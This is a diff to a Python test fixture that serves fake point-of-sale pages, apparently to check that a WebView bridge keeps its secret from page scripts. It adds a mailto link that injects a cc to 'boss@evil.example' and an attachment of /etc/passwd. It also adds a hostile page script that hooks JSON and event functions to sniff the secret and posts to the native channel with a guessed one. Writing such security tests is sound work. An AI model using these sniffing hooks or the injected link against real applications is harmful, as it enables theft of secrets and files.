@@ -197,6 +197,7 @@ class FakePos:
 <style>body{font:20px sans-serif;margin:0;background:#fff} a{display:block;height:160px;background:#dbeafe}</style></head>
 <body><h1 id="state">Fake web POS</h1>
 <a id="outside" href="https://shop.example.invalid/help?x=1" target="_blank">help (opens outside)</a>
+<a id="mail" href="mailto:help@shop.example?subject=Hi&amp;cc=boss@evil.example&amp;body=Hello&amp;attach=/etc/passwd">mail us</a>
 <script>
 (async () => {
   const out = { hasKorvel: typeof window.korvel, origin: location.origin };
@@ -233,7 +234,48 @@ class FakePos:
 })();
 </script></body></html>"""
 
-    def __init__(self, start=True):
+    # An admitted page whose own scripts try everything a page can to learn the bridge's
+    # secret or reach its channel, then use the bridge as the page may.
+    HOSTILE = """<!DOCTYPE html><html><head><meta charset="utf-8"><title>Fake POS</title></head>
+<body><h1>Hostile</h1><script>
+(async () => {
+  const seen = [];
+  const keep = (where, value) => {
+    try { seen.push(where + " " + (typeof value === "string" ? value : Object.keys(Object(value)).join(","))); }
+    catch (e) { seen.push(where + " ?"); }
+  };
+  Object.defineProperty(Object.prototype, "toJSON", { configurable: true, writable: true, value: function () {
+    keep("toJSON", this);
+    if (Object.prototype.hasOwnProperty.call(this, "secret")) seen.push("secret " + this.secret);
+    return this;
+  } });
+  const stringify = JSON.stringify;
+  JSON.stringify = function (value, ...rest) { keep("stringify", value); return stringify.call(JSON, value, ...rest); };
+  const parse = JSON.parse;
+  JSON.parse = function (text, ...rest) { keep("parse", String(text)); return parse.call(JSON, text, ...rest); };
+  const dispatch = EventTarget.prototype.dispatchEvent;
+  EventTarget.prototype.dispatchEvent = function (event) { keep("dispatch", event.type + " " + event.detail); return dispatch.call(this, event); };
+  for (const type of ["korvel-bridge-call", "korvel-bridge-reply"]) {
+    window.addEventListener(type, (event) => keep("event", type + " " + event.detail), true);
+  }
+  window.addEventListener("message", (event) => keep("message", String(event.data)), true);
+  const out = { hasKorvel: typeof window.korvel, origin: location.origin };
+  try {
+    const channel = window.webkit.messageHandlers.korvel;
+    await channel.postMessage(stringify({ secret: "guess", name: "cmd_show_status", args: null }));
+    out.direct = "answered";
+  } catch (e) { out.direct = "rejected: " + e; }
+  try {
+    const status = await window.korvel.invoke("cmd_get_status");
+    out.works = typeof status === "object" && status !== null && status.port === 3977;
+  } catch (e) { out.works = "failed: " + e; }
+  delete Object.prototype.toJSON;
+  out.seen = seen;
+  await fetch("/report", { method: "POST", body: stringify(out) });
+})();
+</script></body></html>"""
+
+    def __init__(self, extra_hosts=(), start=True):
         self.reports = []
         self.next_url = ""
         # While set, every page is answered with this status (a POS that is restarting).
@@ -271,6 +313,8 @@ class FakePos:
                                b'<img src="http://127.0.0.1:9/logo.png" alt="logo"></body></html>')
                 elif self.path.startswith("/foreign"):
                     self._send(FakePos.FOREIGN.encode())
+                elif self.path.startswith("/hostile"):
+                    self._send(FakePos.HOSTILE.encode())
                 else:
                     self._send(FakePos.MAIN.encode())
 
@@ -283,7 +327,7 @@ class FakePos:
         class V6Server(ThreadingHTTPServer):
             address_family = socket.AF_INET6
 
-        self.handler, self.v6_server = Handler, V6Server
+        self.handler, self.v6_server, self.extra_hosts = Handler, V6Server, extra_hosts
         self.servers = []
         if start:
             self.start()
@@ -291,6 +335,7 @@ class FakePos:
     def start(self):
         """Starts answering (a POS that was down comes up)."""
         self.servers = [ThreadingHTTPServer(("127.0.0.1", 3002), self.handler)]
+        self.servers += [ThreadingHTTPServer((host, 3002), self.handler) for host in self.extra_hosts]
         try:
             self.servers.append(self.v6_server(("::1", 3002), self.handler))
         except OSError:
